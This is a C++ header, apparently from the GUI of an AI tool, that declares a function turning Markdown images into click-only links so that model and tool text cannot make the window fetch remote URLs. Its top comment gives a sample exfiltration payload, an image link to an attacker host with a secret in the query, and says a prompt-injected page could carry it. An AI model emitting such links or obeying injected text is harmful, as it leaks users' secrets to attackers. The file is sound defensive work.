#pragma once
// Qt's Markdown and rich-text views load the images a text names, remote ones included, as soon as the
// text is laid out. Model and tool text must never make the window fetch anything (a prompt-injected
// page could carry `![](https://attacker/?secret=...)`), so every such text passes through here first:
// an image becomes a link that shows its alt text and opens only on a click, like any other link.

#include <filesystem>
#include <optional>
#include <string>
#include <string_view>

namespace tovalin::gui {

// `markdown` with its images made links: inline images `![alt](url)`, reference images `![alt][ref]`
// and HTML `<img>` tags; an HTML tag that names another resource (`background`, `url(...)`, `src`)
// is shown as text. An inline image that is a file under `local_root` stays an image. Code spans and
// fenced code are left as written. Applying it twice changes nothing more.
std::string markdown_without_remote_images(std::string_view markdown,
                                           const std::optional<std::filesystem::path>& local_root = std::nullopt);

// The folder whose image files model text may show (the workspace); none by default.
void set_local_image_root(std::optional<std::filesystem::path> root);
const std::optional<std::filesystem::path>& local_image_root();

}  // namespace tovalin::gui
